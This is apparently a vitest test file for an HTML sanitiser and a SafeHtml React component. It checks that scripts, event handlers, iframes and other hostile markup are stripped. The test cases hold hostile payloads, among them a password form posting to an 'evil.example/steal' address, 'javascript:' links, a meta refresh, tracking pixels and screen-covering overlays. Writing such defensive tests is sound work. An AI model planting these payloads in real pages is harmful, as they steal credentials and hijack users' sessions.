import { cleanup, render, screen } from '@testing-library/react';
import { afterEach, describe, expect, it } from 'vitest';
import { SafeHtml, looksLikeHtml, sanitizeHtml } from './safe_html';

/** The sanitised text parsed back, to ask about its elements rather than its spelling. */
function parsed(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = sanitizeHtml(html);
  return holder;
}

describe('sanitizeHtml', () => {
  // hostile input, what must be gone (a selector that finds nothing), text that must stay
  it.each([
    [
      'a form posting a password field to another host',
      '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Buy</button></form>',
      'form, input, button, [action]',
      'Buy',
    ],
    [
      'a full-screen fixed box over the app',
      '<div style="position:fixed;inset:0;z-index:99999;background:white">Free</div>',
      '[style]',
      'Free',
    ],
    [
      "a box borrowing the app's overlay classes",
      '<div class="adm-mask plb-overlay" id="root">Cover</div>',
      '[class], [id]',
      'Cover',
    ],
    [
      'a style sheet for the whole app',
      '<style>body{display:none}</style><p>Intro</p>',
      'style',
      'Intro',
    ],
    [
      'the other fields of a form',
      '<textarea>a</textarea><select><option>b</option></select><input value="c">Rest',
      'textarea, select, option, input',
      'Rest',
    ],
    ['a script', '<p>Hi<script>alert(1)</script></p>', 'script', 'Hi'],
    [
      'event handlers',
      '<p onclick="x()">Tap<img src="https://cdn.example/a.png" onerror="y()"></p>',
      '[onclick], [onerror]',
      'Tap',
    ],
    ['a frame', '<iframe src="https://evil.example"></iframe>Framed', 'iframe', 'Framed'],
    ['a script link', '<a href="javascript:alert(1)">Go</a>', '[href]', 'Go'],
    ['a link to a page path', '<a href="/api/user/logout">Out</a>', '[href]', 'Out'],
    ['a data picture', '<img src="data:image/png;base64,AAAA">Pic', 'img', 'Pic'],
    ['a picture on a page path', '<img src="/api/user/logout">Path', 'img', 'Path'],
    ['a picture without a source', '<img alt="x">None', 'img', 'None'],
    [
      'picture and link addresses the check does not see',
      '<img src="https://cdn.example/a.png" srcset="https://track.example/1x 1x" sizes="1px"><a href="https://a.example" ping="https://track.example">L</a>',
      '[srcset], [sizes], [ping]',
      'L',
    ],
    ['a base address', '<base href="https://evil.example/"><p>Base</p>', 'base', 'Base'],
    [
      'a meta refresh',
      '<meta http-equiv="refresh" content="0;url=https://evil.example">Meta',
      'meta',
      'Meta',
    ],
    [
      'a picture in SVG',
      '<svg><image href="https://track.example/p"/></svg>Svg',
      'svg, image',
      'Svg',
    ],
    ['a video', '<video src="https://cdn.example/v.mp4" autoplay></video>Video', 'video', 'Video'],
    ['data attributes', '<span data-testid="level-buy">Data</span>', '[data-testid]', 'Data'],
  ])('removes %s', (_, html, gone, kept) => {
    const clean = parsed(html);
    expect(clean.querySelectorAll(gone)).toHaveLength(0);
    expect(clean.textContent).toContain(kept);
  });

  it('keeps formatting, tables and lists', () => {
    const html =
      '<h3>Title</h3><p><b>bold</b> <i>it</i> <u>u</u><br><font color="red">red</font></p>' +
      '<ul><li>one</li></ul><table border="1"><tbody><tr><td colspan="2">cell</td></tr></tbody></table>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it('keeps web pictures, telling their host nothing of the page', () => {
    const img = parsed('<img src="https://cdn.example/a.png" alt="A" width="100">').querySelector(
      'img',
    )!;
    expect(img.getAttribute('src')).toBe('https://cdn.example/a.png');
    expect(img.getAttribute('alt')).toBe('A');
    expect(img.getAttribute('width')).toBe('100');
    expect(img.getAttribute('referrerpolicy')).toBe('no-referrer');
    expect(img.getAttribute('loading')).toBe('lazy');
  });

  it('opens web links outside the app', () => {
    const link = parsed('<a href="https://plimbo.example/x">More</a>').querySelector('a')!;
    expect(link.getAttribute('href')).toBe('https://plimbo.example/x');
    expect(link.getAttribute('target')).toBe('_blank');
    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it.each([null, undefined, ''])('makes %j empty', (text) => {
    expect(sanitizeHtml(text)).toBe('');
  });
});

describe('SafeHtml', () => {
  afterEach(cleanup);

  it('draws plain text as text', () => {
    expect(looksLikeHtml('1 < 2 and 3 > 2')).toBe(false);
    render(<SafeHtml text="1 < 2 and 3 > 2" testId="t" />);
    expect(screen.getByTestId('t').textContent).toBe('1 < 2 and 3 > 2');
  });

  it('draws markup through the sanitiser', () => {
    render(
      <SafeHtml
        text={
          '<p><b>Hi</b></p><form action="https://evil.example"><input></form><style>*{}</style>'
        }
        testId="t"
      />,
    );
    const box = screen.getByTestId('t');
    expect(box.querySelector('b')?.textContent).toBe('Hi');
    expect(box.querySelectorAll('form, input, style')).toHaveLength(0);
  });
});
